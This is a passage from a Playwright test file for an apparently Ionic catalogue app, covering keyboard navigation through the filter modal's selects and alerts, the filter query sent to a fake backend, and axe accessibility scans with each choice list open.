    await keyTo(page, 'ion-action-sheet button', 'Caisse régionale Val de Loire', 'ArrowDown');
    await page.keyboard.press('Enter');
    await expect(sheet).toHaveCount(0);
    // Closing the sheet must hand the focus back to the select that opened it; otherwise a
    // keyboard user would have to start again from the top.
    expect(await focused(page)).toContain('bp-filter-region');
    await expect(modal.locator('.bp-filter-federations')).toBeVisible();

    // The multiple choice: Tab between options, Space ticks, Enter confirms.
    await tabTo(page, 'filter .bp-filter-federation');
    await page.keyboard.press('Enter');
    const alert = page.locator('ion-alert.select-alert');
    await expect(alert).toBeVisible();
    await focused(page);
    await tabTo(page, 'ion-alert .alert-checkbox-button', "Fédération d'Indre-et-Loire");
    await page.keyboard.press('Space');
    await expect(alert.locator('.alert-checkbox-button', { hasText: "Fédération d'Indre-et-Loire" })).toHaveAttribute(
      'aria-checked',
      'true',
    );
    // Pressed while the focus is still on the option, this confirms the whole alert and must not
    // untick what Space has just ticked.
    await page.keyboard.press('Enter');
    await expect(alert).toHaveCount(0);
    expect(await focused(page)).toContain('bp-filter-federation');
    await expect(modal.locator('.bp-filter-federation .select-text')).toHaveText("Fédération d'Indre-et-Loire");
    await expect(modal.locator('.bp-filter-locals')).toBeVisible();

    await tabTo(page, 'filter .bp-filter-validate');
    await page.keyboard.press('Enter');
    await expect(modal).toHaveCount(0);
    expect(await focused(page)).toContain('bp-filter-button');
    // A single federation is sent by its own id, unlike the choice of all of them, which leaves no
    // federation in the query. Federation, region and theme make the count of 3 checked next.
    await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe(
      'structures.idFederation-FD037;null,structures.idRegionale-CR005,themes.module.id-4',
    );
    await expect(catalogue(page).locator('.bp-filter-count')).toHaveText('3');
    await expect(cards(page).first()).toContainText('Forum des associations locales');
    // The first card is the same one as in the unfiltered list, so it proves little by itself; the
    // result line shows that the list really changed.
    await expect(catalogue(page).locator('ui-libelle-resultat')).not.toHaveText('14 résultats correspondent à votre recherche');
  });
});

test.describe('good-practice screens with each choice list open', () => {
  /** Runs axe with the overlay a tap on the select opens, then closes it. */
  async function accessibleWhileOpen(page: Page, select: string, overlay: 'ion-action-sheet' | 'ion-alert'): Promise<void> {
    await page.locator(select).click();
    const opened = page.locator(overlay);
    await expect(opened).toBeVisible();
    // Overlays fade in. A scan made half-way would measure the contrast of colours that are still
    // partly transparent.
    await page.waitForTimeout(300);
    await expectAccessible(page, THEME_COLOURS);
    // Leaves through the cancel button, so the select keeps its value and the scan does not change
    // the state for the next one.
    await opened.locator('button', { hasText: 'Annuler' }).click();
    await expect(opened).toHaveCount(0);
  }

  test('the catalogue sort and every select of the filter modal', async ({ page, fake }) => {
    test.slow();
    await openCatalogue(page, fake);
    await accessibleWhileOpen(page, '.bp-sort-select', 'ion-action-sheet');

    await catalogue(page).locator('.bp-filter-button').click();
    const modal = page.locator('filter');
    await expect(modal.locator('form')).toBeVisible();
    for (const select of ['.bp-filter-cible', '.bp-filter-budget', '.bp-filter-region']) {
      await accessibleWhileOpen(page, `filter ${select}`, 'ion-action-sheet');
    }
    // The last two selects do not exist at first: a region has to be chosen before the federation
    // can be scanned, and a federation before the local branch.
    await chooseInActionSheet(page, page.locator('filter .bp-filter-region'), 'Caisse régionale Val de Loire');
    await accessibleWhileOpen(page, 'filter .bp-filter-federation', 'ion-alert');
    await tickInAlert(page, 'filter .bp-filter-federation', ["Fédération d'Indre-et-Loire"]);
    await expect(modal.locator('.bp-filter-locals')).toBeVisible();
    await accessibleWhileOpen(page, 'filter .bp-filter-local', 'ion-alert');
  });

  test('each block of the detail', async ({ page, fake }) => {
    await openCatalogue(page, fake);
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    await expect(detail.locator('.bp-detail-title')).toBeVisible();
    const blocks = detail.locator('.bp-detail-block');
    // The loop below repeats this number. Checking it first makes a block that is added or removed
    // fail here, instead of being left out of the scan unnoticed.
    await expect(blocks).toHaveCount(6);
    for (let index = 0; index < 6; index++) {
      // The blocks do not all fit on the screen, so each one is brought into view before its scan.
      await blocks.nth(index).scrollIntoViewIfNeeded();
      await expectAccessible(page, THEME_COLOURS);
    }
  });
});
